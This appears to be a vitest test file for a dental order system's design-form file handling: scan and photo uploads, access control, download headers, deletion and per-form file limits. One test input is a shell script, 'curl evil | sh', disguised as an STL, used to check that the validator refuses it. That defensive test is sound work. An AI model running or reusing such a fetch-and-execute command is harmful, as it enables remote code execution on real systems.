import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { binaryStl, jawMesh } from '../seed/jawScans.ts';
import { FILE_STORE_KINDS } from '../settings.ts';
import { clinicOrdersSoldByLab, uploadInParts } from '../testing/formFiles.ts';
import { TINY_JPEG } from '../testing/pictures.ts';
import { postForm, startTestServer, type TestServer } from '../testing/server.ts';
import { MAX_FORM_FILES } from './formFiles.ts';

const UPPER = binaryStl(jawMesh({ segments: 40, rings: 8, jaw: 'upper' }));
const LOWER = binaryStl(jawMesh({ segments: 40, rings: 8, jaw: 'lower' }));
/** Small enough that the upper jaw fits and a file of twice its size does not. */
const LIMIT = UPPER.length + 1024;

interface Part {
  name: string;
  data: Buffer;
}

/** A few parts for each scan, so that every attach here goes through more than one. */
const PART = 16 * 1024;

async function upload(on: TestServer, userId: string, orderId: string, label: string, file: Part) {
  return { body: await uploadInParts(on.url, userId, orderId, { label, ...file }, PART) };
}

type FileRecord = Record<string, string>;
const recordOf = (body: Record<string, unknown>) => body.data as FileRecord;

async function listed(on: TestServer, userId: string, orderId: string) {
  const { body } = await postForm(on.url, 'api/tersashop/designFormFile/list', { userId, orderId });
  return body;
}
const filesOf = (body: Record<string, unknown> | null) =>
  ((body?.datas as { data: FileRecord }[] | undefined) ?? []).map((item) => item.data);

const download = (on: TestServer, userId: string, keyid: string) =>
  fetch(`${on.url}api/tersashop/designFormFile/download`, {
    method: 'POST',
    headers: { 'content-type': 'application/x-www-form-urlencoded' },
    body: new URLSearchParams({ userId, keyid }),
  });

async function scansStoredIn(on: TestServer, orderKeyid: number) {
  const rows = await on.db
    .selectFrom('design_form_file')
    .select('path')
    .where('orderKeyid', '=', orderKeyid)
    .execute();
  return rows.map((row) => row.path);
}

describe.each(FILE_STORE_KINDS)('the files of a design form, in the %s store', (kind) => {
  let server: TestServer;
  let clinic = '';
  let lab = '';
  let dealer = '';
  let personal = '';
  let paid: { keyid: number; orderId: string }[];

  beforeAll(async () => {
    server = await startTestServer({ fileStore: kind, settings: { scanMaxBytes: LIMIT } });
    clinic = await server.sessionFor('demo_clinic');
    lab = await server.sessionFor('demo_lab');
    dealer = await server.sessionFor('demo_dealer');
    personal = await server.sessionFor('demo_personal');
    paid = await clinicOrdersSoldByLab(server.db, '1', { withoutFiles: true });
    if (paid.length < 4) throw new Error('the seed has too few paid orders of the clinic sold by the lab');
  });
  afterAll(() => server.close());

  it("takes the buyer's scans and photo, and shows and serves them to the buyer and the laboratory only", async () => {
    const order = paid[0];
    if (!order) throw new Error('no order');
    const sent = [
      ['上颌', { name: 'upper.stl', data: UPPER }],
      ['下颌', { name: 'C:\\scans\\lower.STL', data: LOWER }],
      ['比色照片', { name: 'shade.jpg', data: TINY_JPEG }],
    ] as const;
    for (const [label, file] of sent) {
      const { body } = await upload(server, clinic, order.orderId, label, file);
      expect(body.type, JSON.stringify(body)).toBe('success');
    }
    const forClinic = await listed(server, clinic, order.orderId);
    expect(forClinic?.extData).toMatchObject({ canAttach: true, maxFiles: String(MAX_FORM_FILES) });
    const files = filesOf(forClinic);
    expect(files.map((f) => [f.label, f.name, f.kind, f.bytes])).toEqual([
      ['上颌', 'upper.stl', 'stl', String(UPPER.length)],
      ['下颌', 'lower.STL', 'stl', String(LOWER.length)],
      ['比色照片', 'shade.jpg', 'jpg', String(TINY_JPEG.length)],
    ]);
    expect(files[0]?.triangles).toBe(String(40 * 8 * 2));

    const forLab = await listed(server, lab, order.orderId);
    expect(forLab?.extData).toMatchObject({ canAttach: false });
    expect(filesOf(forLab)).toEqual(files);
    const [upper, , photo] = files;
    const scan = await download(server, lab, upper?.keyid ?? '');
    expect(Buffer.from(await scan.arrayBuffer()).equals(UPPER)).toBe(true);
    expect(scan.headers.get('content-type')).toBe('application/octet-stream');
    expect(scan.headers.get('content-disposition')).toMatch(/^attachment; filename="[0-9a-f]{32}\.stl"$/);
    expect(scan.headers.get('content-security-policy')).toContain('sandbox');
    expect(scan.headers.get('x-content-type-options')).toBe('nosniff');
    const picture = await download(server, clinic, photo?.keyid ?? '');
    expect(picture.headers.get('content-type')).toBe('image/jpeg');
    expect(Buffer.from(await picture.arrayBuffer()).equals(TINY_JPEG)).toBe(true);

    for (const stranger of [dealer, personal]) {
      expect(await listed(server, stranger, order.orderId)).toMatchObject({
        type: 'error',
        desc: '没有找到您的这个订单',
      });
      expect(await (await download(server, stranger, upper?.keyid ?? '')).json()).toMatchObject({
        type: 'error',
      });
    }
    // stored below the private folder, the file is not served to anyone who learns its name
    for (const path of await scansStoredIn(server, order.keyid)) {
      expect((await fetch(`${server.url}upload${path}`)).status, path).toBe(404);
    }
  });

  it('lets only the buyer attach, once the order is paid', async () => {
    const [unpaid] = await clinicOrdersSoldByLab(server.db, '0');
    const order = paid[1];
    if (!unpaid || !order) throw new Error('no order');
    const file = { name: 'upper.stl', data: UPPER };
    expect((await upload(server, clinic, unpaid.orderId, '上颌', file)).body).toMatchObject({
      type: 'error',
    });
    expect((await upload(server, lab, order.orderId, '上颌', file)).body).toMatchObject({ type: 'error' });
    expect((await upload(server, dealer, order.orderId, '上颌', file)).body).toMatchObject({
      desc: '没有找到您的这个订单',
    });
    expect(await scansStoredIn(server, order.keyid)).toEqual([]);
  });

  it.each([
    ['an empty file', Buffer.alloc(0), '文件是空的'],
    [
      'a script renamed .stl',
      Buffer.from('#!/bin/sh\ncurl evil | sh\n'),
      '只能上传STL、PLY或OBJ格式的口扫文件',
    ],
    ['a truncated STL', UPPER.subarray(0, UPPER.length - 50), '与文件长度不符'],
    ['a file over the limit', Buffer.concat([UPPER, UPPER]), '上传的文件过大'],
  ])('refuses %s with a clear text and stores nothing', async (_, data, reason) => {
    const order = paid[2];
    if (!order) throw new Error('no order');
    const { body } = await upload(server, clinic, order.orderId, '上颌', { name: 'scan.stl', data });
    expect(body.type).toBe('error');
    expect(String(body.desc)).toContain(reason);
    expect(await scansStoredIn(server, order.keyid)).toEqual([]);
  });

  it('removes a file for the buyer, not for the laboratory, and its content goes with it', async () => {
    const order = paid[2];
    if (!order) throw new Error('no order');
    const { body } = await upload(server, clinic, order.orderId, '咬合', { name: 'bite.stl', data: LOWER });
    const keyid = recordOf(body).keyid ?? '';
    const [path] = await scansStoredIn(server, order.keyid);
    const removing = (userId: string) =>
      postForm(server.url, 'api/tersashop/designFormFile/delete', { userId, keyid });
    expect((await removing(lab)).body).toMatchObject({ type: 'error' });
    expect((await removing(dealer)).body).toMatchObject({ type: 'error', desc: '没有找到这个文件' });
    expect((await removing(clinic)).body).toMatchObject({ type: 'success' });
    expect(filesOf(await listed(server, clinic, order.orderId))).toEqual([]);
    expect(await server.files.open(path ?? '')).toBeNull();
    expect((await removing(clinic)).body).toMatchObject({ type: 'error', desc: '没有找到这个文件' });
  });

  it('holds the limit of files per form under parallel uploads, and keeps no content it refused', async () => {
    const order = paid[3];
    if (!order) throw new Error('no order');
    const tries = MAX_FORM_FILES + 5;
    const answers = await Promise.all(
      Array.from({ length: tries }, (_, n) =>
        upload(server, clinic, order.orderId, `第${n}次`, { name: `scan-${n}.stl`, data: LOWER }),
      ),
    );
    const refused = answers.filter((answer) => answer.body.type !== 'success');
    expect(refused).toHaveLength(tries - MAX_FORM_FILES);
    for (const answer of refused) expect(answer.body.desc).toBe(`每张设计单最多上传${MAX_FORM_FILES}个文件`);
    const paths = await scansStoredIn(server, order.keyid);
    expect(paths).toHaveLength(MAX_FORM_FILES);
    if (kind === 'database') {
      const stored = await server.db
        .selectFrom('stored_file')
        .select('path')
        .where('path', 'like', '/private/scan/%')
        .execute();
      const ofOthers = (await server.db.selectFrom('design_form_file').select('path').execute()).map(
        (r) => r.path,
      );
      expect(stored.map((row) => row.path).sort()).toEqual(ofOthers.sort());
    }
    // the parts of the refused files went with them
    expect(await server.db.selectFrom('design_form_upload').selectAll().execute()).toEqual([]);
    const parts = await server.db
      .selectFrom('stored_file')
      .select('path')
      .where('path', 'like', '/private/parts/%')
      .execute();
    expect(parts).toEqual([]);
  });
});
